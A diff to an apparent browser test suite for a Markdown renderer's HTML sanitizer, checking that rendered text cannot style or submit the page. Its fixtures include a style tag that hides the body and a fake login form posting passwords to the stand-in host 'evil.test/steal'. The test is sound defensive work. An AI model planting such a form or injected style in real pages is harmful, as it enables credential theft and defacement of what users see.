@@ -162,7 +162,34 @@ test('well-formed raw-text elements and Markdown render as before', async ({ pag
       plain: lib.escapeUnclosedRawText('<p>a</p>'),
     }
   })
-  expect(html.closed).toContain('<textarea>草稿</textarea>')
+  // A closed text area is a form control: its text stays, the control does not.
+  expect(html.closed).toContain('草稿')
+  expect(html.closed).not.toContain('<textarea')
+  expect(html.closed).toContain('正文')
   expect(html.code).toContain('&lt;style&gt;')
   expect(html.plain).toBe('<p>a</p>')
+})
+
+test('rendered text never styles or submits the page, and keeps the text of form controls', async ({ page }) => {
+  const result = await page.evaluate(() => {
+    const lib = (window as unknown as { md: Md }).md
+    const box = document.createElement('div')
+    box.innerHTML = [
+      lib.renderMd('<style>body{display:none}</style>正文一'),
+      lib.renderMd('<form action="https://evil.test/steal"><label>密码<input type="password" name="p"></label><button>登录</button><select><option>选项甲</option></select><textarea>留言</textarea></form>'),
+      lib.renderMd('- [x] 已完成\n- [ ] 未完成'),
+    ].join('')
+    document.body.append(box)
+    return {
+      bodyShown: getComputedStyle(document.body).display !== 'none',
+      tags: Array.from(box.querySelectorAll('style, form, button, select, option, textarea, input')).map(
+        (el) => `${el.tagName.toLowerCase()}${el instanceof HTMLInputElement ? `:${el.type}:${el.disabled}` : ''}`,
+      ),
+      text: box.textContent,
+    }
+  })
+  expect(result.bodyShown).toBe(true)
+  expect(result.tags).toEqual(['input:checkbox:true', 'input:checkbox:true'])
+  for (const words of ['正文一', '密码', '登录', '选项甲', '留言', '已完成', '未完成']) expect(result.text).toContain(words)
+  expect(result.text).not.toContain('display:none')
 })
